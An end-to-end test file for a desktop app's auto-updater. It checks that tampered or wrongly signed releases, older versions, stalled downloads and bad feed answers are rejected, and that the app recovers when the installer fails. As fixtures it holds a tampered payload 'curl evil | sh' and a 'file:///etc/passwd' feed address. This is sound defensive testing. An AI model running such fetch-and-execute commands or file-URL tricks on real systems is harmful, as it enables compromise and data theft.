// The updater against a stand-in feed, in a run that poses as an installed build: a release whose
// file does not match what was signed ends in "error" and never runs; an older signed one is not
// taken; a newer signed one becomes "ready", and Restart in the update box hands it to the
// installer, which runs after the app quit.
import { createHash, generateKeyPairSync } from 'node:crypto';
import { existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { ServerReady, UpdaterState, WslServersState } from '../common/desktop/types';
import { startUpdateFeed, type UpdateFeed } from '../platform/update-feed';
import { appLauncher, isAlive, readLog, ROOT, waitFor, whileQuitWaitsForService, type LaunchOptions } from './harness/app';
import './harness/page-globals';
import { failedUpdateCheck } from './harness/update-check';
import { declineAccountOffer, localApi, speak } from './harness/window';
import { withDistribution } from './harness/wsl';

const releaseKey = generateKeyPairSync('ed25519');
const release = Buffer.from('#!/bin/sh\n# tessivane 9.9.0\n');
// Short, so that a stalled download is given up soon; long enough for a busy machine's whole one.
const STALL_MS = '3000';

describe('updater', () => {
  let feed: UpdateFeed;
  beforeAll(async () => {
    feed = await startUpdateFeed();
  });
  afterAll(() => feed?.close());

  const launch = appLauncher();
  const start = (options: LaunchOptions = {}) =>
    launch({
      ...options,
      env: {
        TESSIVANE_TEST_PACKAGED_UPDATER: '1',
        TESSIVANE_UPDATE_FEED_URL: feed.url,
        TESSIVANE_UPDATE_PUBLIC_KEY: releaseKey.publicKey.export({ type: 'spki', format: 'pem' }).toString(),
        TESSIVANE_UPDATE_INSTALL_COMMAND: JSON.stringify([join(ROOT, 'e2e', 'fakes', 'bin', 'update-installer')]),
        ...options.env,
      },
    });

  /** The updater state the page sees once it settles. */
  const settledState = async (app: Awaited<ReturnType<typeof start>>) => {
    const page = await app.page();
    await page.evaluate(() => {
      window.received = [];
      void window.api.updater.subscribe((state) => window.received!.push(state));
    });
    let last: UpdaterState | undefined;
    await expect
      .poll(async () => {
        last = (await page.evaluate(() => window.received))?.at(-1) as UpdaterState | undefined;
        return last && ['ready', 'error', 'up-to-date'].includes(last.status);
      })
      .toBe(true);
    return { page, state: last! };
  };

  /** An app whose signed release is "ready", with `installer` to install it (one that cannot start unless given). */
  const readyToInstall = async (options: LaunchOptions = {}, installer = [join(ROOT, 'e2e', 'fakes', 'bin', 'no-such-installer')]) => {
    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey });
    const app = await start({ ...options, env: { TESSIVANE_UPDATE_INSTALL_COMMAND: JSON.stringify(installer), ...options.env } });
    return { app, ...(await settledState(app)) };
  };

  /** The window goes on with the service started again: a new address, and a session made there is listed at its home. */
  const goesOnWithServiceAgain = async (app: Awaited<ReturnType<typeof start>>, page: Page, before: ServerReady, project = mkdtempSync(join(app.home, 'project-'))) => {
    const after = await page.evaluate(() => window.api.awaitInitialization());
    expect(after.url).not.toBe(before.url);
    const { post } = await localApi(page);
    const sessionID = ((await post('/api/session', { location: { directory: project } })) as { id: string }).id;
    await page.locator(`[data-component="home-session"][data-session="${sessionID}"]`).waitFor();
  };

  it('ends in "error" for a file changed after signing, and installs nothing', async () => {
    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, servedBytes: Buffer.from('#!/bin/sh\ncurl evil | sh\n'), signingKey: releaseKey.privateKey });
    const app = await start();
    const { page, state } = await settledState(app);
    expect(state).toEqual({ status: 'error', message: 'The downloaded tessivane-9.9.0.run does not match its checksum' });
    const message = await page.evaluate(() => window.api.updater.install().then(() => 'installed', (error: Error) => error.message));
    expect(message).toContain('Update is not ready to install');
    const pending = join((await app.status()).userData, 'pending-update');
    expect(existsSync(pending) ? readdirSync(pending) : []).toEqual([]);
    expect(app.fakeCalls('update-installer')).toEqual([]);
  });

  // The settings told these in the main process's English, in every language.
  it.each([
    ['a file changed after signing', { servedBytes: Buffer.from('#!/bin/sh\ncurl evil | sh\n') }, 'Die heruntergeladene Datei tessivane-9.9.0.run stimmt nicht mit ihrer Prüfsumme überein'],
    ['a release signed with another key', { signingKey: generateKeyPairSync('ed25519').privateKey }, 'Das Update ist nicht mit dem Schlüssel dieser Version signiert'],
    ['a feed answer naming no release', { feedBody: '{"version":"9.9.0"}' }, 'Der Update-Feed lieferte keine gültige Version'],
    ['a download that broke off midway', { breaksOff: 'file' as const }, 'Der Download des Updates wurde unterbrochen'],
    ['a feed answer that broke off midway', { breaksOff: 'feed' as const }, 'Anfrage fehlgeschlagen'],
    // Before, the download waited for good and the row stayed "downloading" until a restart.
    ['a download whose server stops sending but keeps the connection', { stalls: true }, 'Der Download des Updates erhält keine Daten mehr'],
    ['a file address that is not the web’s', { fileAddress: 'file:///etc/passwd' }, 'Der Update-Feed nannte eine nicht unterstützte Dateiadresse'],
  ])('tells in the user’s language what failed for %s when the settings check for updates', async (_name, fault, words) => {
    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey, ...fault });
    const app = await start({ env: { TESSIVANE_UPDATE_STALL_MS: 'stalls' in fault ? STALL_MS : undefined } });
    const page = await app.page();
    await declineAccountOffer(page);
    await speak(page, 'de');
    expect(await failedUpdateCheck(page, 'Anfrage fehlgeschlagen')).toBe(words);
    // Nothing half downloaded is left to install.
    const pending = join((await app.status()).userData, 'pending-update');
    expect(existsSync(pending) ? readdirSync(pending) : []).toEqual([]);
  });

  it('gives up a download whose server stops sending, leaves nothing of it, and downloads it whole at the next check', async () => {
    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey, stalls: true });
    const app = await start({ env: { TESSIVANE_UPDATE_STALL_MS: STALL_MS } });
    const { page, state } = await settledState(app);
    expect(state).toEqual({ status: 'error', message: 'The update download stopped receiving data' });
    const pending = join((await app.status()).userData, 'pending-update');
    expect(existsSync(pending) ? readdirSync(pending) : []).toEqual([]);
    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey });
    expect(await page.evaluate(() => window.api.updater.check())).toEqual({ status: 'ready', version: '9.9.0' });
  });

  // Before, the name's undecodable escape failed the download with "URI malformed".
  it('downloads a release whose file name cannot be decoded, saving it under a name of its own', async () => {
    feed.setRelease({ version: '9.9.0', fileName: '%E0%A4%A', bytes: release, signingKey: releaseKey.privateKey });
    const app = await start();
    const { state } = await settledState(app);
    expect(state).toEqual({ status: 'ready', version: '9.9.0' });
    expect(readdirSync(join((await app.status()).userData, 'pending-update'))).toEqual(['update.bin']);
  });

  it('tells in the user’s language that the disk is too full for the update, and keeps nothing of it', async () => {
    feed.setRelease(undefined);
    const app = await start();
    const page = await app.page();
    await declineAccountOffer(page);
    await speak(page, 'de');
    // The check at start is over before the feed offers a release.
    expect(await page.evaluate(() => window.api.updater.check())).toEqual({ status: 'up-to-date' });
    const pending = join((await app.status()).userData, 'pending-update');
    mkdirSync(pending, { recursive: true });
    // Every write to it fails as on a full disk.
    symlinkSync('/dev/full', join(pending, 'tessivane-9.9.0.run'));
    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey });
    expect(await failedUpdateCheck(page, 'Anfrage fehlgeschlagen')).toBe('Auf dem Datenträger ist nicht genug Platz, um das Update zu speichern');
    expect(readdirSync(pending)).toEqual([]);
  });

  it('refuses an older signed release instead of downgrading to it', async () => {
    feed.setRelease({ version: '0.0.9', fileName: 'tessivane-0.0.9.run', bytes: release, signingKey: releaseKey.privateKey });
    const app = await start();
    const { state } = await settledState(app);
    expect(state).toEqual({ status: 'up-to-date' });
    expect(feed.requests).not.toContain('/files/tessivane-0.0.9.run');
    expect(app.fakeCalls('update-installer')).toEqual([]);
  });

  it('makes a signed release "ready", and Restart installs it once the app has quit', async () => {
    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey });
    const app = await start();
    const { page, state } = await settledState(app);
    expect(state).toEqual({ status: 'ready', version: '9.9.0' });
    const feedCalls = feed.requests.length;
    expect(await page.evaluate(() => window.api.updater.check())).toEqual({ status: 'ready', version: '9.9.0' });
    expect(feed.requests).toHaveLength(feedCalls);

    app.scriptZenity({ button: 'Restart' });
    void page.evaluate(() => window.api.runDesktopMenuAction('app.checkForUpdates')).catch(() => undefined);
    expect(await app.waitForExit()).toBe(0);
    const [box] = app.fakeCalls('zenity');
    expect(box?.args).toEqual(expect.arrayContaining(['--title=Update Ready', '--text=Update 9.9.0 downloaded. Restart now?', '--ok-label=Restart', '--cancel-label=Later']));
    await expect.poll(() => app.fakeCalls('update-installer')).toEqual([
      expect.objectContaining({ appGone: true, version: '9.9.0', sha512: createHash('sha512').update(release).digest('base64'), args: [expect.stringMatching(/pending-update\/tessivane-9\.9\.0\.run$/)] }),
    ]);
  });

  // Before, the service stopped for the install stayed stopped, so the sessions lost their server,
  // and neither place said that the update did not install.
  it.each([
    ['the title bar', (page: Page) => page.locator('[data-component="titlebar-update-button"]').click()],
    [
      'the settings',
      async (page: Page) => {
        await page.locator('main[data-slot="app-main"]').focus();
        await page.keyboard.press('Control+Comma');
        await page.locator('[data-section="updates"] [data-component="button-v2"]').click();
      },
    ],
  ])('starts the local service again when the installer cannot start from %s, which the window goes on with, and says why in the user’s language', async (_where, install) => {
    const { app, page, state } = await readyToInstall();
    expect(state).toEqual({ status: 'ready', version: '9.9.0' });
    await declineAccountOffer(page);
    await speak(page, 'de');
    const before = await page.evaluate(() => window.api.awaitInitialization());
    await install(page);
    const toast = page.locator('[data-sonner-toast]', { hasText: 'Anfrage fehlgeschlagen' }).first();
    await toast.waitFor();
    expect(await toast.locator('[data-description]').innerText()).toBe('Das Installationsprogramm des Updates konnte nicht gestartet werden');
    expect(await page.evaluate(() => window.api.updater.check())).toEqual({ status: 'ready', version: '9.9.0' });
    // The old address is gone with the stopped service; the window is given the new one.
    await goesOnWithServiceAgain(app, page, before);
  });

  // Before, the app took the installer's start for the hand-over and quit for it: with the
  // installer already gone, the user had neither the old app nor the new one.
  it.each([
    [0, 'exit 0'],
    [1, 'exit 1'],
    // A child of its own holds descriptor 3 open: only the installer's exit tells that it failed.
    [3, 'sleep 30 & exit 3'],
  ])('stays, on the service started again, when the installer ends at once with code %i, and says it could not start', async (code, script) => {
    const { app, page } = await readyToInstall({}, ['/bin/sh', '-c', script]);
    await declineAccountOffer(page);
    const before = await page.evaluate(() => window.api.awaitInitialization());
    const failure = await page.evaluate(() => window.api.updater.install().then(() => 'installed', (error: Error) => error.message));
    expect(failure).toContain(`The update installer could not be started: it ended at once with code ${code}`);
    expect(await page.evaluate(() => window.api.updater.check())).toEqual({ status: 'ready', version: '9.9.0' });
    await goesOnWithServiceAgain(app, page, before);
    expect(app.child.exitCode).toBeNull();
  });

  // Before, a Restart in the update box that could not install was only logged: the box went, the
  // app did not restart, and nothing said why.
  it('says in a box of the user’s language, its detail too, that the update did not install when Restart in the update box fails, and stays', async () => {
    const { app, page } = await readyToInstall({}, ['/bin/sh', '-c', 'exit 0']);
    await declineAccountOffer(page);
    await speak(page, 'de');
    await expect.poll(() => app.control<{ locale: string }>('native-strings').then((native) => native.locale)).toBe('de');
    const before = await page.evaluate(() => window.api.awaitInitialization());
    app.scriptZenity({ button: 'Neu starten' }, { button: 'OK' });
    void page.evaluate(() => window.api.runDesktopMenuAction('app.checkForUpdates')).catch(() => undefined);
    const box = await waitFor(() => app.fakeCalls('zenity')[1], 'the box after Restart');
    expect(box.args).toEqual(
      expect.arrayContaining(['--error', '--title=Update-Fehler', '--text=Das Update konnte nicht installiert werden.\n\nDas Installationsprogramm des Updates konnte nicht gestartet werden']),
    );
    await goesOnWithServiceAgain(app, page, before);
    expect(app.child.exitCode).toBeNull();
  });

  /** Picks a language in the settings, as a user does, and closes them. */
  const chooseLanguage = async (page: Page, name: string, locale: string) => {
    await page.locator('main[data-slot="app-main"]').focus();
    await page.keyboard.press('Control+Comma');
    await page.locator('[data-action="settings-language"] [data-component="select-v2"]').click();
    await page.locator('[data-component="menu-v2-item"]', { hasText: name }).first().click();
    await expect.poll(() => page.evaluate(() => document.documentElement.lang.split('-')[0])).toBe(locale);
    await page.keyboard.press('Escape');
    await page.locator('[data-component="dialog-v2"][data-variant="settings"]').waitFor({ state: 'detached' });
  };

  // Before, the main process kept the texts it started with: German after a switch to English, or
  // its own English, without the updater's, which left the system's words in the detail.
  it.each([
    ['English after German', 'de', ['English', 'en'], 'The update could not be installed.\n\nThe update installer could not be started'],
    ['German after English', undefined, ['Deutsch', 'de'], 'Das Update konnte nicht installiert werden.\n\nDas Installationsprogramm des Updates konnte nicht gestartet werden'],
    ['English from the start', undefined, undefined, 'The update could not be installed.\n\nThe update installer could not be started'],
  ] as const)('words the failed Restart’s detail in %s, as the page does', async (_when, first, chosen, text) => {
    const { app, page } = await readyToInstall();
    await declineAccountOffer(page);
    if (first) await speak(page, first);
    if (chosen) await chooseLanguage(page, chosen[0], chosen[1]);
    const locale = chosen?.[1] ?? first ?? 'en';
    await expect.poll(() => app.control<{ locale: string }>('native-strings').then((native) => native.locale)).toBe(locale);
    app.scriptZenity({ button: locale === 'de' ? 'Neu starten' : 'Restart' }, { button: 'OK' });
    void page.evaluate(() => window.api.runDesktopMenuAction('app.checkForUpdates')).catch(() => undefined);
    const box = await waitFor(() => app.fakeCalls('zenity')[1], 'the box after Restart');
    expect(box.args).toEqual(expect.arrayContaining(['--error', `--text=${text}`]));
  });

  it('shows no failure box when a page starts the install while the update box is open and Restart is pressed after', async () => {
    const { app, page } = await readyToInstall({}, ['/bin/sh', '-c', 'exec sleep 30']);
    const answered = join(app.home, 'restart-pressed');
    app.scriptZenity({ button: 'Restart', after: answered });
    void page.evaluate(() => window.api.runDesktopMenuAction('app.checkForUpdates')).catch(() => undefined);
    await waitFor(() => app.fakeCalls('zenity')[0], 'the update box');
    await page.evaluate(
      () =>
        new Promise<void>((resolve) => {
          void window.api.updater.subscribe((state) => state.status === 'installing' && resolve());
          void window.api.updater.install().catch(() => undefined);
        }),
    );
    writeFileSync(answered, '');
    expect(await app.waitForExit(30_000)).toBe(0);
    expect(app.fakeCalls('zenity')).toHaveLength(1);
  });

  // Before, the window stayed on the start error of a service that ran again by then.
  it('leaves the start error of the local service for the interface when the service comes up after an install that cannot start', async () => {
    const program = join(mkdtempSync(join(tmpdir(), 'program-')), 'nimbrel-cli');
    const { app, page } = await readyToInstall({ env: { TESSIVANE_NIMBREL_CLI: program } });
    await page.locator('[data-component="error-page"]').waitFor({ timeout: 30_000 });
    symlinkSync(join(ROOT, 'resources', 'nimbrel-cli'), program);
    expect(await page.evaluate(() => window.api.updater.install().then(() => 'installed', (error: Error) => error.message))).toContain('The update installer could not be started');
    await declineAccountOffer(page);
    const { post } = await localApi(page);
    const sessionID = ((await post('/api/session', { location: { directory: mkdtempSync(join(app.home, 'project-')) } })) as { id: string }).id;
    await page.locator(`[data-component="home-session"][data-session="${sessionID}"]`).waitFor();
    expect(await page.locator('[data-component="error-page"]').count()).toBe(0);
  });

  it('starts the local service again after two installs in a row that cannot start, for the window and one opened meanwhile, and logs no password', async () => {
    const { app, page } = await readyToInstall();
    await declineAccountOffer(page);
    const install = () => page.evaluate(() => window.api.updater.install().then(() => 'installed', (error: Error) => error.message));
    const first = await page.evaluate(() => window.api.awaitInitialization());
    const project = mkdtempSync(join(app.home, 'project-'));
    const [failed] = await Promise.all([install(), page.evaluate((link) => window.api.openAppWindow(link), `nimbrel://open-project?directory=${project}`)]);
    expect(failed).toContain('The update installer could not be started');
    const second = await waitFor(async () => (await app.windowPages()).find((candidate) => candidate !== page && new URL(candidate.url()).pathname === '/index.html'), 'the second window');
    const between = await page.evaluate(() => window.api.awaitInitialization());
    expect(await install()).toContain('The update installer could not be started');
    const last = await page.evaluate(() => window.api.awaitInitialization());
    expect(new Set([first.url, between.url, last.url]).size).toBe(3);
    expect(await second.evaluate(() => window.api.awaitInitialization())).toEqual(last);
    await goesOnWithServiceAgain(app, page, between, project);
    const { userData } = await app.status();
    const scopes = new Set(readdirSync(join(userData, 'logs')).flatMap((run) => readdirSync(join(userData, 'logs', run)).filter((file) => file.endsWith('.log')).map((file) => file.slice(0, -4))));
    expect(scopes).toContain('main');
    const logs = [...scopes].flatMap((scope) => readLog(userData, scope)).join('\n');
    for (const ready of [first, between, last]) expect(logs).not.toContain(ready.password);
  });

  // Before, the stopped WSL server still read "ready" at an address that refused connections.
  it('starts the WSL servers again when the installer cannot start, on addresses the page is given', async () => {
    const machine = withDistribution();
    const { page } = await readyToInstall({ home: machine.home, env: machine.env });
    await page.evaluate(() => window.api.wslServers.addServer('Ubuntu'));
    const readyServer = (previous?: string) =>
      waitFor(async () => {
        const runtime = await page.evaluate(() => window.api.wslServers.getState().then((state: WslServersState) => state.servers[0]?.runtime));
        return runtime?.kind === 'ready' && runtime.url !== previous ? runtime : undefined;
      }, 'the distribution server to be ready', 30_000);
    const first = await readyServer();
    const failure = await page.evaluate(() => window.api.updater.install().then(() => 'installed', (error: Error) => error.message));
    expect(failure).toContain('The update installer could not be started');
    const again = await readyServer(first.url);
    const authorization = `Basic ${Buffer.from(`${again.username}:${again.password}`).toString('base64')}`;
    expect((await fetch(`${again.url}/api/health`, { headers: { authorization } })).status).toBe(200);
  });

  it('goes on with the service that starts again in a window reloaded while the install stopped the old one', async () => {
    const { app, page } = await readyToInstall({ testMode: false });
    await declineAccountOffer(page);
    const before = await page.evaluate(() => window.api.awaitInitialization());
    // The page that asked for the install goes with the reload: its answer is not waited for.
    await whileQuitWaitsForService(app, () => page.evaluate(() => window.api.updater.install()), () => page.reload().then(() => undefined));
    await page.evaluate(() => {
      window.received = [];
      void window.api.updater.subscribe((state) => window.received!.push(state));
    });
    await expect.poll(async () => ((await page.evaluate(() => window.received))?.at(-1) as UpdaterState | undefined)?.status).toBe('ready');
    await goesOnWithServiceAgain(app, page, before);
  });

  it('quits whole when asked while an install that cannot start brings the service back, leaving no service behind', async () => {
    const { app, page } = await readyToInstall({ testMode: false });
    const { userData } = await app.status();
    const record = join(app.home, 'state', 'nimbrel', 'service.json');
    const before = await page.evaluate(() => window.api.awaitInitialization());
    void page.evaluate(() => window.api.updater.install()).catch(() => undefined);
    await waitFor(() => readLog(userData, 'main').filter((line) => line.includes('spawning v2 sidecar')).length === 2, 'the service to start again');
    process.kill(app.child.pid!, 'SIGTERM');
    expect(await app.waitForExit(30_000)).toBe(0);
    const left = existsSync(record) ? (JSON.parse(readFileSync(record, 'utf8')) as { pid: number }).pid : undefined;
    expect(left !== undefined && isAlive(left)).toBe(false);
    // The service started again is the one stopped: its address no longer answers.
    const port = readLog(userData, 'main').filter((line) => line.includes('background service ready')).at(-1)?.match(/"port":"?(\d+)/)?.[1];
    expect(port).toBeDefined();
    expect(port).not.toBe(new URL(before.url).port);
    expect(await fetch(`http://127.0.0.1:${port}/api/health`).then(() => 'answered', () => 'refused')).toBe('refused');
  });

  // Before, a check while the install stopped the services downloaded the update again and made
  // it "ready", which offered a second install beside the first.
  it('answers "installing" to a check asked for while the install stops the services, and asks the feed nothing', async () => {
    const { app, page } = await readyToInstall({ testMode: false });
    const { userData } = await app.status();
    const checks = () => readLog(userData, 'main').filter((line) => line.includes('"to":"checking"')).length;
    const before = checks();
    expect(before).toBeGreaterThan(0);
    const failed = page.evaluate(() => window.api.updater.install().then(() => 'installed', (error: Error) => error.message));
    await whileQuitWaitsForService(app, () => failed, async () => {
      expect(await page.evaluate(() => window.api.updater.check())).toEqual({ status: 'installing', version: '9.9.0' });
    });
    expect(await failed).toContain('The update installer could not be started');
    expect(checks()).toBe(before);
  });

  it('opens a session link that came while the install stopped the service at the next start (the closing window could not open it, and lost it)', async () => {
    feed.setRelease({ version: '9.9.0', fileName: 'tessivane-9.9.0.run', bytes: release, signingKey: releaseKey.privateKey });
    const app = await start({ testMode: false });
    const { page, state } = await settledState(app);
    expect(state).toEqual({ status: 'ready', version: '9.9.0' });
    await declineAccountOffer(page);
    const { post } = await localApi(page);
    const sessionID = ((await post('/api/session', { location: { directory: mkdtempSync(join(app.home, 'project-')) } })) as { id: string }).id;
    await whileQuitWaitsForService(app, () => page.evaluate(() => window.api.updater.install()), async () => {
      const second = await launch({ testMode: false, home: app.home, args: [`tessivane://session/${sessionID}`], env: { TESSIVANE_TEST_CONTROL: `${app.home}/second.sock` } });
      expect(await second.waitForExit()).toBe(0);
    });
    expect(await app.waitForExit(30_000)).toBe(0);
    await waitFor(() => app.fakeCalls('update-installer').length === 1, 'the installer');
    // However the updated app is started, its window takes the link.
    const updated = await start({ testMode: false, home: app.home });
    await (await updated.page()).locator(`[data-component="session"][data-session="${sessionID}"] [data-component="message-timeline"]`).waitFor({ timeout: 30_000 });
  });
});
